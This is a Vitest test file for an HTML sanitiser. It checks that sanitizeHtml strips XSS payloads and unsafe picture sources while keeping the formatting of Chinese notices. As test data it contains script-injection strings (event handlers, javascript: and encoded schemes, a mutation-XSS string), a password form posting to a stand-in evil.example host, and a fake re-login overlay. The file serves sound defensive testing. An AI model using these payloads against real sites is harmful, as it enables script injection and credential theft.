/*
 * Runs hostile and ordinary markup through sanitizeHtml and checks the result both as a string and
 * as the elements it parses into. The payload tables ask for the absence of dangerous tags,
 * attributes and schemes, while the snapshots and exact matches pin down which formatting
 * survives. Picture addresses are also put to isWebSource directly, so the sanitiser and that
 * check cannot drift apart. The cases need a DOM, and they share the one purifier that
 * sanitizeHtml makes on its first non-empty text.
 */
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitizeHtml'
import { isWebSource } from './webSource'

const DANGEROUS_TAGS = [
  'script',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'svg',
  'math',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'style',
  'link',
  'meta',
  'base',
]

/** The elements of sanitised markup, as a browser would build them. */
function elementsOf(markup: string): Element[] {
  // Markup parsed into a template stays inert: no script runs and no picture loads, so even a
  // payload that slipped through could be examined.
  const template = document.createElement('template')
  // Parsing the output again matters because entities are decoded here, so the checks see real tag
  // and attribute names and not their spelling in the string.
  template.innerHTML = markup
  return [...template.content.querySelectorAll('*')]
}

describe('sanitizeHtml', () => {
  it.each([
    ['a script tag', '<p>hi</p><script>alert(1)</script>'],
    ['an error handler of a picture', '<img src=x onerror="alert(1)">'],
    ['an svg load handler', '<svg onload="alert(1)"><circle r="4"/></svg>'],
    ['a javascript: link', '<a href="javascript:alert(1)">tap</a>'],
    ['a link with an encoded scheme', '<a href="&#106;avascript:alert(1)">tap</a>'],
    ['a frame with its own document', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['a frame of a page', '<iframe src="javascript:alert(1)"></iframe>'],
    ['a math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['a style loading script', '<div style="background:url(javascript:alert(1))">x</div>'],
    ['a style with an escaped url', '<div style="background:u\\72l(javascript:alert(1))">x</div>'],
    ['a data: document', '<img src="data:text/html,<script>alert(1)</script>"><a href="data:text/html;base64,PHNjcmlwdD4=">x</a>'],
    ['a form posting elsewhere', '<form action="https://evil.example/steal"><input name="pwd"><button>go</button></form>'],
    ['attribute breaking', '<img alt=""><script>alert(1)</script>" src="x">'],
    ['an attribute broken out of', '"><script>alert(1)</script><img src=x onerror=alert(1)//'],
    ['an object and an embed', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
    ['a tab inside the scheme', '<img src="java\tscript:alert(1)">'],
    ['a vbscript source', '<img src="vbscript:msgbox(1)">'],
    ['a picture set', '<img src="static/a.png" srcset="javascript:alert(1) 2x">'],
    ['a clobbering name', '<img name="cookie" id="location" src="static/a.png">'],
  ])('leaves %s inert', (_case, payload) => {
    // Each payload is checked three ways, by tag, by attribute name and by raw text, since it may
    // be removed whole or only lose the harmful part.
    const clean = sanitizeHtml(payload)
    const elements = elementsOf(clean)
    expect(elements.map((element) => element.localName).filter((tag) => DANGEROUS_TAGS.includes(tag))).toEqual([])
    const attributes = elements.flatMap((element) => [...element.attributes].map((attribute) => attribute.name))
    // The first alternative matches by prefix, so every "on…" handler counts; the second matches
    // whole names only, so "data" is refused without touching a longer name that starts with it.
    expect(attributes.filter((name) => /^on|^(href|srcset|id|name|action|srcdoc|data)$/i.test(name))).toEqual([])
    // Covers what the name checks cannot see: a permitted attribute such as src or style that
    // still carries a script or data address in its value.
    expect(clean).not.toMatch(/javascript:|vbscript:|data:|<script/i)
  })

  it('keeps the text of a link and drops where it leads', () => {
    // href is not on the allow-list but title is, so the anchor stays as an element that leads
    // nowhere.
    expect(sanitizeHtml('<p>详见<a href="https://example.com/x" title="公告">公告</a></p>')).toBe('<p>详见<a title="公告">公告</a></p>')
  })

  it.each([
    ['https://img.example.com/a.png', true],
    ['http://img.example.com/a.png', true],
    ['static/images/a.png', true],
    ['/static/images/a.png', true],
    ['data:image/png;base64,AAAA', false],
    ['javascript:alert(1)', false],
    [' JavaScript:alert(1)', false],
    ['vbscript:msgbox(1)', false],
    ['file:///etc/passwd', false],
  ])('lets a picture load %s: %s', (src, kept) => {
    // The sources hold no double quote, so each one can stand in the attribute as it is.
    const clean = sanitizeHtml(`<img src="${src}" alt="a">`)
    // Only the attribute is dropped, not the img element, so the test looks for "src=". DOMPurify
    // by default lets an img keep a data: source, so refusing that row depends on the hook.
    expect(clean.includes('src=')).toBe(kept)
    expect(isWebSource(src)).toBe(kept)
  })

  it.each([
    ['color: #333; font-size: 14px', true],
    ['background: url(https://img.example.com/a.png)', false],
    ['width: expression(alert(1))', false],
    ['background-image: JavaScript:alert(1)', false],
    ['color: red /* */', false],
  ])('keeps the style "%s": %s', (style, kept) => {
    expect(sanitizeHtml(`<p style="${style}">x</p>`).includes('style=')).toBe(kept)
  })

  // When a declaration is removed, the rest are joined again, each closed with ";". When none is
  // removed, the text returns untouched, which is why the last row gains no final semicolon. When
  // none is left, the attribute itself goes and null is expected. The font-family row has a
  // semicolon inside quotes, which must not end the declaration.
  it.each([
    ['position: fixed; inset: 0; z-index: 9999; background: #fff', 'inset: 0; background: #fff;'],
    ['POSITION:absolute;top:0', 'top:0;'],
    ['position : sticky', null],
    ['z-index: 10', null],
    ["font-family: 'a;position:fixed', serif; position: fixed", "font-family: 'a;position:fixed', serif;"],
    ['color: rgb(0, 0, 0); position: relative;', 'color: rgb(0, 0, 0);'],
    ['color: #333; font-size: 14px', 'color: #333; font-size: 14px'],
  ])('keeps of the style "%s" only what dresses the text in place: %j', (style, kept) => {
    // A double quote in a style would end the attribute early, so it is written as an entity;
    // getAttribute gives the decoded text back for the comparison.
    const [element] = elementsOf(sanitizeHtml(`<p style="${style.replaceAll('"', '&quot;')}">x</p>`))
    expect(element.getAttribute('style')).toBe(kept)
  })

  it('keeps a screen-covering notice inside its block, without the kit classes it borrowed', () => {
    const overlay = `<div class="van-overlay" style="position: fixed; inset: 0; z-index: 2000; background: rgba(0, 0, 0, 0.7);">
<div class="van-dialog van-popup--center" style="position:fixed;top:40%;left:10%;width:80%;z-index:2001;background:#fff">
<p class="van-dialog__message">账户异常，请点击重新登录</p></div></div>`
    // Without position, the inset, top and left that remain have no effect, so both blocks stay in
    // the normal flow. The class attributes are gone because class is not an allowed attribute.
    expect(sanitizeHtml(overlay)).toMatchInlineSnapshot(`
      "<div style="inset: 0; background: rgba(0, 0, 0, 0.7);">
      <div style="top:40%; left:10%; width:80%; background:#fff;">
      <p>账户异常，请点击重新登录</p></div></div>"
    `)
  })

  // Values that are not strings are never converted, so the list holding markup gives '' instead
  // of its joined text.
  it.each([[undefined], [null], [42], [{ html: '<p>x</p>' }], [['<p>x</p>']], ['']])('gives nothing for %j', (input) => {
    expect(sanitizeHtml(input)).toBe('')
  })

  it('keeps the formatting of a notice', () => {
    const notice = `<section class="notice"><h3 style="color: #00a85b;">停水通知</h3>
<p>因管网检修，<strong>6月8日 9:00-15:00</strong> 3、5 栋<em>暂停供水</em>，请提前储水。</p>
<ul><li>检修期间请关好水龙头</li><li>如有疑问请致电<span style="color: #f23d3d;">物业服务中心</span></li></ul>
<table><tr><th colspan="2" onclick="steal()">楼栋</th></tr><tr><td>3 栋</td><td>5 栋</td></tr></table>
<figure><img src="static/images/demo/b-notice.png" alt="检修" width="320" onload="x()"><figcaption>检修现场</figcaption></figure>
<p><a href="tel:4000000000">联系我们</a><sup>1</sup><br><s>旧时间</s></p><script>track()</script></section>`
    // Besides the class, the handlers, the script and the tel: address disappearing, the table
    // gains a tbody, which the HTML parser inserts around bare rows. The styles come back exactly
    // as sent, since nothing was cut from them.
    expect(sanitizeHtml(notice)).toMatchInlineSnapshot(`
      "<section><h3 style="color: #00a85b;">停水通知</h3>
      <p>因管网检修，<strong>6月8日 9:00-15:00</strong> 3、5 栋<em>暂停供水</em>，请提前储水。</p>
      <ul><li>检修期间请关好水龙头</li><li>如有疑问请致电<span style="color: #f23d3d;">物业服务中心</span></li></ul>
      <table><tbody><tr><th colspan="2">楼栋</th></tr><tr><td>3 栋</td><td>5 栋</td></tr></tbody></table>
      <figure><img src="static/images/demo/b-notice.png" alt="检修" width="320"><figcaption>检修现场</figcaption></figure>
      <p><a>联系我们</a><sup>1</sup><br><s>旧时间</s></p></section>"
    `)
  })
})
